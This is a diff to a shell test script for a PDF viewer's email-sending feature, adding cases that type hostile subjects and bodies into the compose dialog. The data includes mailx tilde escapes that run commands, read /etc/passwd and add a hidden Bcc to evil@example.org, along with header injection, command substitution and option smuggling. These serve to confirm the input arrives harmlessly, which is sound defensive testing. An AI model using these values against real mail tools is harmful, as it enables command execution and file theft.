@@ -627,6 +627,22 @@ EOF
     bad_field=
 }
 
+# typed_sent SUBJECT BODY: typed into the dialog with an address in To:
+# the subject and the text reach mailx and arrive as typed.
+typed_sent() {
+    given_to= to=ann@example.org cc= bcc= subject=$1 body=$2 attach="$samples/report.pdf" copy_of=
+    bad_field=
+    session "$samples/report.pdf" <<EOF
+button "FolvPostwick:Postwick"
+dialog unixComposeEmail
+    type 'to  ' "ann@example.org"
+    type 'subj' $(quoted "$1")
+    type 'body' $(quoted "$2")
+$(compose_answer)
+EOF
+    check_input "typed, sent $(printf '%s|%s' "$1" "$2" | "$fields" escape)"
+}
+
 # defaults PDF TO CC BCC SUBJECT MESSAGE: a document whose script sets
 # emailDefaultParams to these values (tests/fixtures/make-hostile-pdfs),
 # sent as it is; system mail's dialog shows them and is confirmed.
@@ -670,6 +686,9 @@ if [ "$case_" != "${case_#system-mail}" ]; then
         "~! touch pwned${nl}~b evil@example.org${nl}~r /etc/passwd${nl}.${nl}end"
     typed "|touch pwned, -oQ/tmp/x" "-s --" "\$(touch pwned)\`touch pwned\`${nl}~."
     typed "--attach=/etc/passwd ../../etc/passwd" "it's \"q\"" "~v${nl}~| cat > pwned${nl}~q"
+    typed_sent "x${tab}Bcc: evil@example.org" "~! touch pwned${nl}~b evil@example.org${nl}~r /etc/passwd${nl}.${nl}end"
+    typed_sent "-s --" "\$(touch pwned)\`touch pwned\`${nl}~."
+    typed_sent "it's \"q\"" "~v${nl}~| cat > pwned${nl}~q"
 fi
 field_refused=To
 record to="ann@example.org${cr}${nl}Bcc: evil@example.org" cc="--attach=/etc/passwd" bcc="|touch pwned" \
@@ -679,6 +698,10 @@ record to="mailto:evil@example.org?attach=/etc/passwd" cc="--" bcc="-oQ/tmp/x" s
     message="\$(touch pwned)\`touch pwned\`" attachment="$work/docs/--"
 record to="-oQ/tmp/x" cc="?attach=/etc/passwd" bcc="../../etc/passwd" \
     subject="it's \"q\" --attach=/etc/passwd" message="'\"${ctl}"
+# The hostile subject and text with a recipient every client takes.
+field_refused=
+record to=ann@example.org subject="${cr}${nl}Bcc: evil@example.org" \
+    message="~! touch pwned${nl}~b evil@example.org${nl}~r /etc/passwd${nl}.${nl}?attach=/etc/passwd&x=%2C"
 field_refused=Cc
 record to="o'brien@example.org" cc="x'" bcc="'" subject="'" message="'"
 case $case_ in
